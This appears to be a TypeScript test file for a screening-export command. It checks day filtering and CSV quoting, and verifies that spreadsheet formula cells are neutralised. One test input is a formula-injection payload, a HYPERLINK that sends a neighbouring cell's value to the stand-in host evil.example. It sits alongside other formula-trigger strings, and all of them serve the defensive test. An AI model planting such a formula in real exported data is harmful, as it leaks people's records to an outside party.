// A day's screenings of one client out as rows an operator reads: local date and time, name,
// key, pass or fail, number, pre-check outcome; other days and other clients left out.
import assert from 'node:assert/strict';
import { PassThrough } from 'node:stream';
import { test } from 'node:test';
import type { Json } from '@orlenza/contract/protocol';
import { parse } from 'csv-parse/sync';
import { dayStart, exportScreenings } from '../src/cli/export-screenings.js';
import { openSqliteStore } from '../src/store/sqlite-store.js';

test('export of a day with a pass and a fail, as CSV and as JSON', async () => {
  const store = openSqliteStore(':memory:');
  try {
    const at = (h: number, m: number, day = 4) => new Date(2021, 2, day, h, m, 3).getTime();
    // As the app stores them: `pass` and `status` true whatever the answers say.
    const screening = (aid: string, timestamp: number, passed: boolean, who: string, extra = {}) =>
      store.write({
        kind: 'add',
        collection: 'screening',
        data: {
          aid,
          timestamp,
          pass: true,
          status: true,
          QUESTIONS: [
            { QUPK: 1, PASS: true },
            { QUPK: 2, PASS: passed },
          ],
          contactwho: who,
          EMPLOYEEKEY: 1234,
          CONTACTNUMBER: '5550100',
          networkStatus: true,
          ...extra,
        },
      });
    await screening('ACME', at(14, 5), false, 'Lee, "Bo"', { networkStatus: false, autoDenied: true });
    await screening('ACME', at(9, 5), true, 'Ann Lee');
    await screening('ACME', at(0, 0, 5), true, 'Next Day');
    await screening('OTHER', at(10, 0), true, 'Other Client');
    await screening('ACME', at(23, 59, 3), true, 'Day Before');

    const run = async (format: 'csv' | 'json') => {
      const out = new PassThrough();
      let text = '';
      out.on('data', (chunk: Buffer) => (text += chunk.toString()));
      const day = dayStart('2021-03-04', '--from');
      const n = await exportScreenings(store, { clientKey: 'ACME', from: day, to: day, format }, out);
      return { n, text };
    };
    const csv = await run('csv');
    assert.equal(csv.n, 2);
    assert.equal(
      csv.text,
      [
        'date,name,employeeKey,result,contactNumber,precheck,vaccinationRule',
        '2021-03-04 09:05:03,Ann Lee,1234,pass,5550100,answered,',
        '2021-03-04 14:05:03,"Lee, ""Bo""",1234,fail,5550100,no answer,denied',
        '',
      ].join('\n'),
    );
    const json = JSON.parse((await run('json')).text) as Record<string, string>[];
    assert.deepEqual(
      json.map((r) => [r.date, r.result]),
      [
        ['2021-03-04 09:05:03', 'pass'],
        ['2021-03-04 14:05:03', 'fail'],
      ],
    );
    assert.throws(() => dayStart('2021-02-30', '--to'), /--to is a day as YYYY-MM-DD/);
  } finally {
    await store.close();
  }
});

test('cells a spreadsheet would run come out as text; numbers stay numbers', async () => {
  const store = openSqliteStore(':memory:');
  try {
    const day = dayStart('2021-03-04', '--from');
    // [stored contactwho, stored EMPLOYEEKEY, the cells read back]
    const cases: [Json, Json, string, string][] = [
      ['=1+1', 1, "'=1+1", '1'],
      ['+1', 2, "'+1", '2'],
      ['-1', 3, "'-1", '3'],
      ['@x', 4, "'@x", '4'],
      ['\t=1', 5, "'\t=1", '5'],
      ['\r=1', 6, "'\r=1", '6'],
      [
        '=HYPERLINK("http://evil.example/?leak="&B2,"Details")',
        7,
        `'=HYPERLINK("http://evil.example/?leak="&B2,"Details")`,
        '7',
      ],
      ['Lee, "Bo"', -5, 'Lee, "Bo"', '-5'],
      ['Ann', '-5', 'Ann', "'-5"],
      ['Bo', 2.5, 'Bo', '2.5'],
    ];
    for (const [i, [who, key]] of cases.entries()) {
      await store.write({
        kind: 'add',
        collection: 'screening',
        data: {
          aid: 'ACME',
          timestamp: day.getTime() + i * 1000,
          pass: true,
          contactwho: who,
          EMPLOYEEKEY: key,
          CONTACTNUMBER: '@SUM(A1:A9)',
        },
      });
    }
    const out = new PassThrough();
    let text = '';
    out.on('data', (chunk: Buffer) => (text += chunk.toString()));
    await exportScreenings(store, { clientKey: 'ACME', from: day, to: day, format: 'csv' }, out);
    const rows = parse(text, { columns: true }) as Record<string, string>[];
    assert.deepEqual(
      rows.map((r) => [r.name, r.employeeKey]),
      cases.map(([, , name, key]) => [name, key]),
    );
    assert.ok(rows.every((r) => r.contactNumber === "'@SUM(A1:A9)"));
    // Unquoted, so a spreadsheet reads it as the number it is.
    assert.match(text, /^[^\n]*,"Lee, ""Bo""",-5,/m);
  } finally {
    await store.close();
  }
});
